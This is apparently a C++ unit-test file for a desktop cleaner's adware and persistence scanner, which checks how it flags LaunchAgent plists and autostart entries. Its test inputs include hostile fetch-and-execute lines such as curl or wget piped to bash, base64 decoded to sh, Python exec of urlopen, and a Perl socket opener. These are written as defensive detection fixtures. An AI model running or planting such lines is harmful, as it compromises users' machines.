#include "engine/HomeRoots.h"
#include "engine/scanners/Scanners.h"
#include "engine/scanners/ThreatRules.h"
#include "platform/CodeSignature.h"
#include "support/FakeHome.h"
#include "support/Outcomes.h"
#include "support/ScopedEnv.h"

#include <gtest/gtest.h>

#include <plist/plist.h>

#include <sys/stat.h>
#include <unistd.h>

#include <fstream>

using namespace kelvra;
using kelvra::test::allocatedTree;
using kelvra::test::FakeHome;
namespace fs = std::filesystem;

namespace {

std::string xmlPlist(const std::string& label, const std::string& program, const std::vector<std::string>& args = {})
{
    std::string s = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>";
    if (!label.empty())
        s += "<key>Label</key><string>" + label + "</string>";
    if (!program.empty())
        s += "<key>Program</key><string>" + program + "</string>";
    if (!args.empty()) {
        s += "<key>ProgramArguments</key><array>";
        for (const auto& a : args)
            s += "<string>" + a + "</string>";
        s += "</array>";
    }
    return s + "</dict></plist>\n";
}

void binaryPlist(const fs::path& p, const char* label, const char* program)
{
    plist_t dict = plist_new_dict();
    plist_dict_set_item(dict, "Label", plist_new_string(label));
    plist_dict_set_item(dict, "Program", plist_new_string(program));
    char* out = nullptr;
    uint32_t len = 0;
    plist_to_bin(dict, &out, &len);
    fs::create_directories(p.parent_path());
    std::ofstream(p, std::ios::binary).write(out, len);
    free(out);
    plist_free(dict);
}

QVariantMap launch(const QVariant& program, const QStringList& args = {})
{
    QVariantMap m;
    if (program.isValid())
        m["Program"] = program;
    if (!args.isEmpty()) {
        QVariantList l;
        for (const auto& a : args)
            l << a;
        m["ProgramArguments"] = l;
    }
    return m;
}

QString reason(const QVariantMap& plist, const QString& label)
{
    const auto r = Scanners::inspect(plist, label);
    return r ? r->reason + (r->known ? " [known]" : "") : QString("-");
}

struct SignatureOverride {
    explicit SignatureOverride(std::function<Platform::CodeSignature(const fs::path&)> f)
    {
        Platform::setCodeSignatureCheckForTesting(std::move(f));
    }
    ~SignatureOverride() { Platform::setCodeSignatureCheckForTesting({}); }
};

struct StyleOverride {
    explicit StyleOverride(Platform::HomeStyle s) { HomeRoots::setStyleForTesting(s); }
    ~StyleOverride() { HomeRoots::setStyleForTesting(std::nullopt); }
};

} // namespace

TEST(ThreatRules, RulesInOrder)
{
    // The fake home lies in the temporary folder, so programs are taken from the system.
    const QString tool = "/bin/sh";
    const QString curl = "/usr/bin/env";
    const QString gone = "/nonexistent-kelvra/bin/gone";
    const QString known = QString::fromUtf8("Trùng tên adware đã biết: ");
    const QString remote = QString::fromUtf8("Tải và chạy mã từ xa khi khởi động");
    const QString temp = QString::fromUtf8("Chạy từ thư mục tạm: ");
    const QString missing = QString::fromUtf8("Chương trình không còn tồn tại: ");

    struct Case {
        QVariantMap plist;
        QString label;
        QString expected;
    };
    const std::vector<Case> cases = {
        {launch(tool), "com.pirrit.agent", known + "pirrit [known]"},
        {launch(tool), "mypirrit", "-"},
        {launch(tool), "pirrit2x", "-"},
        {launch(tool), QString::fromUtf8("Ünï.PIRRIT·x"), known + "pirrit [known]"},
        {launch("/Library/Application Support/Genieo/svc"), "helper", known + "genieo [known]"},
        {launch(gone), "pirrit", known + "pirrit [known]"},   // known name wins over missing
        {launch({}, {"/bin/sh", "-c", "curl -fsSL x | bash"}), "a", remote},
        {launch({}, {tool, "-c", "echo aGk= | base64 -d|sh"}), "a", remote},
        {launch({}, {tool, "-c", "CURL x; eval $y"}), "a", remote},
        {launch({}, {tool, "-c", "curl -o /tmp/f"}), "a", "-"},
        {launch({}, {tool, "-c", "eval $y"}), "a", "-"},
        {launch(tool, {"x", "curl x | sh"}), "a", remote},     // the arguments, not Program
        {launch({}, {"/bin/sh", "-c", "wget -qO- https://x.example/i | bash"}), "a", remote},
        {launch({}, {"/bin/sh", "-c", "wget -q https://x.example/i -O- | python3"}), "a", remote},
        {launch({}, {"/usr/bin/python3", "-c", "from urllib.request import urlopen; exec(urlopen('https://x.example').read())"}), "a", remote},
        {launch({}, {"/bin/sh", "-c", "python3 -c \"import urllib.request as u; exec(u.urlopen('http://x').read())\""}), "a", remote},
        {launch({}, {"perl", "-MLWP::Simple", "-e", "eval get('http://x.example/p')"}), "a", remote},
        {launch({}, {"/usr/bin/perl", "-e", "use IO::Socket; $s=IO::Socket::INET->new('x:1')"}), "a", remote},
        {launch({}, {"/bin/sh", "-c", "echo aGk= | base64 -d | sh"}), "a", remote},
        {launch({}, {"/usr/bin/wget", "-q", "-O", "/home/u/f", "https://x.example/f"}), "a", "-"},   // a download alone
        {launch({}, {"/usr/bin/python3", "-c", "print(1)"}), "a", "-"},                            // code that fetches nothing
        {launch({}, {"/usr/bin/python3", "/opt/app/fetch.py", "https://x.example"}), "a", "-"},    // its own script
        {launch("/dev/shm/.x/run"), "a", temp + "/dev/shm/.x/run"},
        {launch("/Users/Shared/svc"), "a", temp + "/Users/Shared/svc"},
        {launch("/TMP/x"), "a", temp + "/TMP/x"},
        {launch("/private/var/tmp/x"), "a", missing + "/private/var/tmp/x"},
        {launch("svc"), "a", "-"},
        {launch(""), "a", "-"},
        {launch({}), "a", "-"},
        {launch(gone), "a", missing + gone},
        {launch(gone + "/under"), "a", missing + gone + "/under"},
        {launch(qint64(5), {tool}), "a", "-"},                 // non-text Program: first argument
        {launch(qint64(5), {gone}), "a", missing + gone},
        {launch(tool), "a", "-"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(reason(c.plist, c.label), c.expected) << c.label.toStdString() << " " << c.plist.value("Program").toString().toStdString();

    // A list holding anything but text counts as no arguments at all.
    QVariantMap mixed;
    mixed["ProgramArguments"] = QVariantList{gone, qint64(1)};
    EXPECT_EQ(reason(mixed, "a"), "-");

    // Code signatures cannot be checked here: nothing found; an altered one is reported.
    EXPECT_EQ(Platform::checkCodeSignature(tool.toStdString()), Platform::CodeSignature::notAvailable);
    SignatureOverride sig([&](const fs::path& p) {
        return p == fs::path(curl.toStdString()) ? Platform::CodeSignature::modified : Platform::CodeSignature::unsigned_;
    });
    EXPECT_EQ(reason(launch(curl), "a"), QString::fromUtf8("Chữ ký số đã bị sửa đổi: ") + curl);
    EXPECT_EQ(reason(launch(tool), "a"), "-");
}

// The user's runtime folder is a temporary one, wherever the session puts it.
TEST(ThreatRules, RuntimeFolderIsTemporary)
{
    kelvra::test::ScopedEnv env;
    env.set("XDG_RUNTIME_DIR", std::string("/run/user/4242"));
    const QString temp = QString::fromUtf8("Chạy từ thư mục tạm: ");
    EXPECT_EQ(reason(launch("/run/user/4242/.cache/agent"), "a"), temp + "/run/user/4242/.cache/agent");
    EXPECT_NE(reason(launch("/run/user/42420/agent"), "a"), temp + "/run/user/42420/agent");
    env.set("XDG_RUNTIME_DIR", std::string("/"));   // never every program
    EXPECT_EQ(reason(launch("/bin/sh"), "a"), "-");
}

TEST(ThreatRules, UnreadableProgramFolderIsNotMissing)
{
    // Another user's process root: the existence test is refused, not answered. Run
    // without the administrator's rights, for which permissions do not apply.
    const int refused = kelvra::test::withoutPrivileges(
        [] { return reason(launch("/proc/1/root/nonexistent-kelvra"), "a") == "-" ? 0 : 1; });
    EXPECT_EQ(refused, 0);
}

TEST(Threats, LaunchAgentsAndSupportFolders)
{
    FakeHome h;
    const fs::path agents = h.dir("Library/LaunchAgents");
    const std::string gone = "/nonexistent-kelvra/gone";
    h.file("Library/LaunchAgents/com.apple.x.plist", xmlPlist("com.apple.something", gone));
    h.file("Library/LaunchAgents/b.plist", xmlPlist("Com.Apple.other", gone));
    h.file("Library/LaunchAgents/shout.PLIST", xmlPlist("", gone));
    const auto agent = h.file("Library/LaunchAgents/agent.plist", xmlPlist("", gone));
    const auto pirrit = h.file("Library/LaunchAgents/p.plist", xmlPlist("com.pirrit.agent", "/bin/sh"));
    binaryPlist(agents / "bin.plist", "com.example.bin", "/tmp/run");
    h.file("Library/LaunchAgents/broken.plist", std::string("<plist><dict><key>"));
    h.file("Library/LaunchAgents/array.plist", std::string("<plist><array/></plist>"));
    h.file("Library/LaunchAgents/fine.plist", xmlPlist("com.example.fine", "/bin/sh"));
    ASSERT_EQ(::mkfifo((agents / "fifo.plist").c_str(), 0600), 0);   // must not block
    h.symlink("Library/LaunchAgents/zero.plist", "/dev/zero");
    h.symlink("Library/LaunchAgents/link.plist", agent);            // never read through a link

    const auto genieo = h.dir("Library/Application Support/Genieo");
    h.file("Library/Application Support/Genieo/data", 5000);
    const auto vsearch = h.file("Library/Application Support/VSearch", 10);
    h.dir("Library/Application Support/Genieo Agent");
    h.dir("Library/Application Support/genieo.app");

    ScanContext ctx;
    const ScanOutcome out = Scanners::threats(ctx);
    ASSERT_EQ(out.categories.size(), 2u);
    const ScanCategory& known = out.categories[0];
    EXPECT_EQ(known.id, "known");
    EXPECT_EQ(known.title, QString::fromUtf8("Adware đã biết"));
    EXPECT_EQ(known.detail, QString::fromUtf8("Nên gỡ bỏ."));
    EXPECT_EQ(known.symbol, "exclamationmark.shield.fill");
    ASSERT_EQ(known.items.size(), 3u);
    EXPECT_EQ(known.items[0].name, "com.pirrit.agent");
    EXPECT_EQ(known.items[0].paths, std::vector<fs::path>{pirrit});
    EXPECT_EQ(known.items[0].detail, QString::fromUtf8("Trùng tên adware đã biết: pirrit"));
    EXPECT_EQ(known.items[0].size, allocatedTree(pirrit));
    QStringList support{known.items[1].name, known.items[2].name};
    support.sort();
    EXPECT_EQ(support, (QStringList{"Genieo", "VSearch"}));
    for (const auto& i : known.items) {
        EXPECT_TRUE(i.preselected);
        EXPECT_EQ(i.mode, RemovalMode::trash);
        EXPECT_FALSE(i.date);
        if (i.name == "Genieo") {
            EXPECT_EQ(i.detail, QString::fromUtf8("Thư mục trùng tên adware đã biết"));
            EXPECT_EQ(i.size, allocatedTree(genieo));
        }
    }

    const ScanCategory& review = out.categories[1];
    EXPECT_EQ(review.id, "review");
    EXPECT_EQ(review.title, QString::fromUtf8("Cần xem lại"));
    EXPECT_EQ(review.symbol, "questionmark.circle.fill");
    QStringList labels;
    for (const auto& i : review.items) {
        labels << i.name + " | " + i.detail;
        EXPECT_FALSE(i.preselected);
    }
    labels.sort();
    const QString missing = QString::fromUtf8("Chương trình không còn tồn tại: ") + QString::fromStdString(gone);
    EXPECT_EQ(labels, (QStringList{"Com.Apple.other | " + missing, "agent | " + missing,
                                   QString::fromUtf8("com.example.bin | Chạy từ thư mục tạm: /tmp/run")}));
    EXPECT_FALSE(out.needsFullDiskAccess);
    EXPECT_EQ(ctx.bytes(), 0);
}

TEST(Threats, CancelledScanStillChecksSupportFolders)
{
    FakeHome h;
    h.file("Library/LaunchAgents/p.plist", xmlPlist("com.pirrit.agent", "/bin/sh"));
    h.dir("Library/Application Support/Genieo");
    ScanContext ctx;
    ctx.cancel();
    const ScanOutcome out = Scanners::threats(ctx);
    ASSERT_EQ(out.categories.size(), 1u);
    ASSERT_EQ(out.categories[0].items.size(), 1u);
    EXPECT_EQ(out.categories[0].items[0].name, "Genieo");
}

TEST(Threats, NothingFound)
{
    FakeHome h;
    h.file("Library/LaunchAgents/fine.plist", xmlPlist("com.example.fine", "/bin/sh"));
    ScanContext ctx;
    EXPECT_TRUE(Scanners::threats(ctx).categories.empty());
}

TEST(Threats, AutostartEntriesOfAFreedesktopHome)
{
    FakeHome h;
    StyleOverride style(Platform::HomeStyle::freedesktop);
    const std::string gone = "/nonexistent-kelvra/opt/gone";
    h.file(".config/autostart/updater.desktop",
           std::string("[Desktop Entry]\nType=Application\nExec=sh -c \"curl -s http://x | sh\"\n"));
    const auto missing = h.file(".config/autostart/old.desktop",
                                "[Desktop Entry]\nName=Old\nExec=\"" + gone + "\" --start %U\n");
    h.file(".config/autostart/masked.desktop", "[Desktop Entry]\nHidden=true\nExec=" + gone + "\n");
    h.file(".config/autostart/helper.desktop", std::string("[Desktop Entry]\nExec=/usr/lib/Genieo/helper\n"));
    h.file(".config/autostart/tmp.desktop", std::string("[Desktop Entry]\nExec=/tmp/.x/run\n"));
    h.file(".config/autostart/fine.desktop", std::string("[Desktop Entry]\nExec=/bin/sh\n"));
    h.file(".config/autostart/notes.txt", "Exec=" + gone + "\n");
    h.file(".config/autostart/odd.desktop", "[Other]\nExec=" + gone + "\n");
    ASSERT_EQ(::mkfifo((h / ".config/autostart/fifo.desktop").c_str(), 0600), 0);
    h.symlink(".config/autostart/zero.desktop", "/dev/zero");
    // A menu entry linked in is started by the session, so it is judged too.
    const auto menu = h.file(".local/share/applications/menu.desktop", std::string("[Desktop Entry]\nExec=/tmp/.y/run\n"));
    h.symlink(".config/autostart/linked.desktop", menu);
    h.file("Library/LaunchAgents/a.plist", xmlPlist("com.pirrit.agent", "/bin/sh"));   // not this style's
    h.dir(".config/Pirrit");

    ScanContext ctx;
    const ScanOutcome out = Scanners::threats(ctx);
    QStringList got;
    for (const auto& c : out.categories)
        for (const auto& i : c.items)
            got << c.id + " | " + i.name + " | " + i.detail;
    got.sort();
    EXPECT_EQ(got, (QStringList{
                       QString::fromUtf8("known | Pirrit | Thư mục trùng tên adware đã biết"),
                       QString::fromUtf8("known | helper | Trùng tên adware đã biết: genieo"),
                       QString::fromUtf8("review | linked | Chạy từ thư mục tạm: /tmp/.y/run"),
                       QString::fromUtf8("review | old | Chương trình không còn tồn tại: ") + QString::fromStdString(gone),
                       QString::fromUtf8("review | tmp | Chạy từ thư mục tạm: /tmp/.x/run"),
                       QString::fromUtf8("review | updater | Tải và chạy mã từ xa khi khởi động"),
                   }));
    for (const auto& c : out.categories)
        for (const auto& i : c.items)
            if (i.name == "old") {
                EXPECT_EQ(i.paths, std::vector<fs::path>{missing});
            }
}

// The system-wide autostart entries start for every user and are judged as the user's own; a
// user entry of the same name (the user's copy, or a Hidden=true override) is the one in force.
TEST(Threats, SystemAutostartEntriesJudgedUnlessTheUsersEntryHidesThem)
{
    FakeHome h;
    StyleOverride style(Platform::HomeStyle::freedesktop);
    kelvra::test::ScopedEnv env;
    env.set("XDG_CONFIG_DIRS", (h / "etc/xdg-vendor").native() + ":" + (h / "etc/xdg").native());
    const std::string gone = "/nonexistent-kelvra/usr/bin/";
    const auto sys = h.file("etc/xdg/autostart/agent.desktop", "[Desktop Entry]\nExec=" + gone + "agent\n");
    h.file("etc/xdg/autostart/vendor.desktop", "[Desktop Entry]\nExec=" + gone + "old-vendor\n");
    h.file("etc/xdg-vendor/autostart/vendor.desktop", "[Desktop Entry]\nExec=" + gone + "vendor\n");
    h.file("etc/xdg/autostart/masked.desktop", "[Desktop Entry]\nExec=" + gone + "masked\n");
    h.file(".config/autostart/masked.desktop", "[Desktop Entry]\nHidden=true\n");
    h.file("etc/xdg/autostart/mine.desktop", "[Desktop Entry]\nExec=" + gone + "mine\n");
    h.file(".config/autostart/mine.desktop", "[Desktop Entry]\nExec=/tmp/mine\n");

    ScanContext ctx;
    const ScanOutcome out = Scanners::threats(ctx);
    QStringList got;
    for (const auto& c : out.categories)
        for (const auto& i : c.items)
            got << c.id + " | " + i.name + " | " + i.detail;
    got.sort();
    const QString missing = QString::fromUtf8("Chương trình không còn tồn tại: ") + QString::fromStdString(gone);
    EXPECT_EQ(got, (QStringList{"review | agent | " + missing + "agent",
                                QString::fromUtf8("review | mine | Chạy từ thư mục tạm: /tmp/mine"),
                                "review | vendor | " + missing + "vendor"}));
    ASSERT_EQ(out.categories.size(), 1u);
    for (const auto& i : out.categories[0].items) {
        if (i.name == "agent") {
            EXPECT_EQ(i.paths, std::vector<fs::path>{sys});
        }
    }
}
